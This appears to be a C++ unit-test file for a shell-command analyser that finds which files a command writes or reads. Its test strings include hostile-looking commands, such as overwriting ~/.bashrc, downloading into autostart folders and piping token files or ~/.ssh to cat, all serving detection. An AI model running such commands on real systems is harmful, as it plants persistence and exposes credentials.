#include "core/action/shell/writes.hpp"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "core/action/shell/words.hpp"

namespace korva {
namespace {

using Words = std::vector<std::string>;
using Roots = std::vector<std::vector<std::string>>;

TEST(ShellWords, WriteTargets) {
  struct Case {
    const char* command;
    Words targets;
  };
  const Case cases[] = {
      {"echo hi > out.txt 2>&1", {"out.txt"}},
      {"ls > /dev/null", {}},
      {"dir > nul", {}},
      {"echo x > \"my file.txt\"", {"my file.txt"}},
      {"echo x >> 'log.txt'", {"log.txt"}},
      {"make 2>> err.log &> all.log", {"err.log", "all.log"}},
      {"cmd 1>out", {"out"}},
      {"echo x >&2", {}},
      {"sed -i s/a/b/ f.txt", {"s/a/b/", "f.txt"}},
      {"sed s/a/b/ f.txt", {}},
      {"sed --in-place=.bak s/a/b/ f.txt", {"s/a/b/", "f.txt"}},
      {"gawk -i inplace '{print}' f", {"inplace", "{print}", "f"}},
      {"cp a b c/", {"c/"}},
      {"cp a", {}},
      {"Copy-Item x -Destination D:\\y", {"D:\\y", "D:\\y"}},
      {"mv -f /s a b", {"b"}},
      {"Set-Content -Path p.txt -Value 1", {"p.txt"}},
      {"Out-File log.txt", {"log.txt"}},
      {"tee -a a.log b.log", {"a.log", "b.log"}},
      {"sudo tee /etc/hosts", {"/etc/hosts"}},
      {"cat x | tee", {}},
      {"rm -rf build", {}},
      {"", {}},
  };
  for (const Case& c : cases) EXPECT_EQ(write_targets(c.command), c.targets) << c.command;
}

// Every output operator bash has opens its target file, whatever the
// descriptor's number and however the target word is glued together; a
// redirect it misses leaves an echo reading as harmless.
TEST(ShellWords, EveryOutputOperatorHasItsTarget) {
  struct Case {
    const char* command;
    Words targets;
  };
  const Case cases[] = {
      {"echo hi 10> ~/.bashrc", {"~/.bashrc"}},
      {"echo hi 255>>~/.bashrc", {"~/.bashrc"}},
      {"echo hi >| ~/.bashrc", {"~/.bashrc"}},
      {"echo hi 1>|~/.bashrc", {"~/.bashrc"}},
      {"echo hi >& ~/.bashrc", {"~/.bashrc"}},
      {"echo hi >&~/.bashrc", {"~/.bashrc"}},
      {"echo hi &>> ~/.bashrc", {"~/.bashrc"}},
      {"cat <> ~/.bashrc", {"~/.bashrc"}},
      {"exec 12<> ~/.bashrc", {"~/.bashrc"}},
      {"exec {fd}> ~/.bashrc", {"~/.bashrc"}},
      {"echo hi >\"$HOME\"/.bashrc", {"$HOME/.bashrc"}},
      {"echo hi > ~/'.bash'rc", {"~/.bashrc"}},
      {"echo hi > \"a b\"'c d'", {"a bc d"}},
      // Copies and closings of descriptors name no file.
      {"cmd 2>&1 >&2 3>&- 4>&5- >&-", {}},
      {"cmd 2>&1 > out.log", {"out.log"}},
      // Editing in place asked for inside a cluster of short options.
      {"sed -Ei s/a/b/ ~/.bashrc", {"s/a/b/", "~/.bashrc"}},
      {"sed -ni.bak /x/p f", {"/x/p", "f"}},
      {"gsed -rsi s/a/b/ f", {"s/a/b/", "f"}},
      {"gawk --include=inplace '{print}' f", {"{print}", "f"}},
      {"sed -ei f", {}},
      {"sed -E s/a/b/ f", {}},
      // A quote left open is read past, as before.
      {"echo hi > \"open", {"open"}},
  };
  for (const Case& c : cases) EXPECT_EQ(write_targets(c.command), c.targets) << c.command;
}

// The cut at '|' and '&' falls inside >| and >&; the reading of a whole
// line still finds their targets, and copies of descriptors stay none.
TEST(ShellWords, ReadingALineKeepsTargetsOfCutOperators) {
  struct Case {
    const char* command;
    std::vector<Words> targets;  // per simple command
  };
  const Case cases[] = {
      {"echo x >| ~/.bashrc", {{"~/.bashrc"}, {}}},
      {"echo x >& ~/.bashrc && ls", {{"~/.bashrc"}, {}, {}}},
      {"echo x 1>|out; ls", {{"out"}, {}, {}}},
      {"echo x 2>&1", {{}, {}}},
      {"echo x >&2 | cat", {{}, {}, {}}},
      {"echo x > a | tee b", {{"a"}, {"b"}}},
      {"ls || rm x", {{}, {}}},
  };
  for (const Case& c : cases) {
    const CommandWrites reading = read_command_writes(c.command);
    EXPECT_EQ(reading.simple, split_simple_commands(c.command)) << c.command;
    EXPECT_EQ(reading.targets, c.targets) << c.command;
  }
}

TEST(ShellWords, OutputOptionsAndOperandsAreWriteTargets) {
  struct Case {
    const char* command;
    Words targets;
  };
  const Case cases[] = {
      {"sort -o ~/.bashrc payload.txt", {"~/.bashrc"}},
      {"sort --output=o.txt d", {"o.txt"}},
      {"sort --out o.txt d", {"o.txt"}},
      {"sort -no o.txt d", {"o.txt"}},
      {"sort -oo.txt d", {"o.txt"}},
      {"sort -o - d", {}},
      {"sort data.txt", {}},
      {"uniq payload.txt ~/.bashrc", {"~/.bashrc"}},
      {"uniq -f 1 a b", {"b"}},
      {"uniq -c -- a b", {"b"}},
      {"uniq a", {}},
      {"uniq a -", {}},
      {"curl -o ~/.bashrc https://x.example/p", {"~/.bashrc"}},
      {"curl --output=f https://x.example/p", {"f"}},
      {"curl -sLo f https://x.example/p", {"f"}},
      {"curl -O https://x.example/d/.bashrc?x=1", {".bashrc"}},
      {"curl -LO https://x.example/", {"index.html"}},
      {"curl -O --output-dir ~/.config/autostart https://x.example/a.desktop", {"~/.config/autostart/a.desktop"}},
      {"curl -c jar.txt https://x.example", {"jar.txt"}},
      {"curl -s -o /dev/null -w x https://x.example", {}},
      {"curl https://x.example", {}},
      {"wget -O out https://x.example", {"out"}},
      {"wget --output-document=out https://x.example", {"out"}},
      {"wget -qO- https://x.example", {}},
      {"wget -Oout.sh https://x.example/i.sh", {"out.sh"}},  // the rest of the cluster is -O's value
      {"wget https://x.example/a/b.tgz", {"b.tgz"}},
      {"wget -P ~/bin https://x.example/tool", {"~/bin/tool"}},
      {"wget -a log https://x.example/", {"log", "index.html"}},
      {"wget --spider https://x.example/a", {}},
      {"tree -o t.txt", {"t.txt"}},
      {"git diff --output=$HOME/.bashrc", {"$HOME/.bashrc"}},
      {"git format-patch -o out HEAD~1", {"out"}},
      {"git archive -o a.zip HEAD", {"a.zip"}},
      {"git push -o ci.skip", {}},
      {"tar -cf out.tar d", {"out.tar"}},
      {"tar --create --file=out.tar d", {"out.tar"}},
      {"tar czf out.tgz d", {"out.tgz"}},
      {"tar -rvf out.tar f", {"out.tar"}},
      {"tar -xf a.tar", {}},
      {"tar -xf a.tar -C ~", {"~"}},
      {"tar -cf - d", {}},
      {"dd if=a of=b", {"b"}},
      {"find . -fprint out.txt", {"out.txt"}},
      {"find . -fprintf out.txt %p", {"out.txt"}},
      {"find . -fprint0 a -fls b", {"a", "b"}},
      {"find . -exec sort -o ~/.bashrc {} +", {"~/.bashrc"}},
      {"gcc -o app main.c", {"app"}},
      {"openssl genrsa -out k.pem 2048", {"k.pem"}},
      {"openssl x509 -outform PEM -in c", {}},
      {"shuf -o out.txt in.txt", {"out.txt"}},
      {"unzip a.zip -d ~/.config", {"~/.config"}},
      {"Invoke-WebRequest https://x.example -OutFile $HOME\\.bashrc", {"$HOME\\.bashrc"}},
      {"iwr https://x.example -out f.txt", {"f.txt"}},
  };
  for (const Case& c : cases) EXPECT_EQ(write_targets(c.command), c.targets) << c.command;
}

TEST(ShellWords, BracesAndSedScriptsInWriteTargets) {
  EXPECT_EQ(write_targets("cp payload ~/.{x,bashrc}"), (std::vector<std::string>{"~/.bashrc"}));
  EXPECT_EQ(write_targets("tee ~/.bash{rc,_profile}"),
            (std::vector<std::string>{"~/.bashrc", "~/.bash_profile"}));
  EXPECT_EQ(write_targets("sed 's/x/y/w /home/x/.bashrc' f"), (std::vector<std::string>{"/home/x/.bashrc"}));
  EXPECT_EQ(write_targets("sed -n '/x/w out.txt' f"), (std::vector<std::string>{"out.txt"}));
  EXPECT_EQ(write_targets("sed -n '/x/w /dev/stdout' f"), (std::vector<std::string>{}));
}

// The folders under which each step of a line reads files it did not name:
// what find, fd and diff read for it, and the names find, ls and the like
// print when those reach a step that opens them.
TEST(ShellWords, FoundFileRoots) {
  struct Case {
    const char* command;
    Roots roots;
  };
  const Case cases[] = {
      // find running a reader, and the folders it starts from.
      {"find ~ -name 'daemon.*' -exec cat {} +", {{"~"}}},
      {"find -L ~/.local /tmp -execdir grep -l x {} ;", {{"~/.local", "/tmp"}}},
      {"find -name x -ok head {} ;", {{"."}}},
      // A name spelled with a backslash or quotes is the same program.
      {"f\\ind ~ -name 'daemon.*' -exec cat {} +", {{"~"}}},
      {"\\ls ~/.local/share | xargs cat", {{}, {"~/.local/share"}}},
      {"cat $(\"find\" ~/.local/share -name 'daemon.*')", {{"~/.local/share"}}},
      {"find ~ -name '*.tmp' -exec ls -l {} +", {{}}},
      {"find . -name '*.rs'", {{}}},
      // Names into a pipe: read by a step that opens them, passed on by
      // text filters and by xargs running a command that only handles names.
      {"find ~/.local -name '*.token' | xargs cat", {{}, {"~/.local"}}},
      {"find ~/.local -print0 | sort -z | xargs -0 head", {{}, {}, {"~/.local"}}},
      {"ls ~/.local/share | xargs realpath | xargs cat", {{}, {}, {"~/.local/share"}}},
      {"find ~ | while read f; do cat \"$f\"; done", {{}, {"~"}, {}, {}}},
      {"find ~ -print0 | wc --files0-from=-", {{}, {"~"}}},
      {"locate daemon.token | xargs cat", {{}, {"/"}}},
      {"fd token ~/.local -x cat", {{"~/.local"}}},
      {"find src -type f | wc -l", {{}, {}}},
      {"find ~ -name x | sort | head", {{}, {}, {}}},
      {"find . -name '*.rs' | xargs wc -l", {{}, {"."}}},
      // Names as words of a step, through a substitution.
      {"cat $(find ~/.local/share -name 'daemon.*')", {{"~/.local/share"}}},
      {"cat `find ~/.local/share -name 'daemon.*'`", {{"~/.local/share"}}},
      {"echo $(find ~ -name x)", {{}}},
      {"echo $(find ~ -name x) | xargs cat", {{}, {"~"}}},
      {"f=$(find ~ -name daemon.token); cat $f", {{"~"}, {}}},
      {"xargs cat < <(find ~/.local -name daemon.token)", {{"~/.local"}}},
      {"cat $(cd ~ && find . -name daemon.token)", {{"/"}, {}}},
      {"cat $(find ~ -name x | head -1)", {{"~"}, {}}},
      // Names kept in a file that a later step may read.
      {"find ~ > /tmp/l; xargs cat < /tmp/l", {{"~"}, {}}},
      {"find . -name '*.rs' > files.txt", {{}}},
      // diff and git diff read the folders they compare.
      {"diff -rN ~/.local/share/Halvion X", {{"~/.local/share/Halvion", "X"}}},
      {"diff a.txt b.txt", {{"a.txt", "b.txt"}}},
      {"git diff --no-index X ~/.local/share/Halvion", {{"X", "~/.local/share/Halvion"}}},
      {"git -C /tmp diff --no-index a ~/.ssh", {{"/tmp/a", "~/.ssh"}}},
      {"git diff", {{}}},
      {"git grep --no-index BEGIN", {{".", "BEGIN"}}},
      // The subcommand is found however it is quoted, escaped or spelt.
      {"git \"gr\"ep --untracked BEGIN", {{".", "BEGIN"}}},
      {"GIT d\\iff --no-index a ~/.ssh", {{"a", "~/.ssh"}}},
      {"cd /tmp && git di''ff --no-index a ~/.ssh", {{}, {"a", "~/.ssh"}}},
      {"git status", {{}}},
      // ls -R and du list names only.
      {"ls -R ~", {{}}},
      {"du -sh ~/.local", {{}}},
  };
  for (const Case& c : cases) EXPECT_EQ(found_file_roots(c.command), c.roots) << c.command;
  // The shared reading of a line carries the same roots.
  EXPECT_EQ(read_command_writes("find ~ | xargs cat").found_roots, (Roots{{}, {"~"}}));
}

}  // namespace
}  // namespace korva
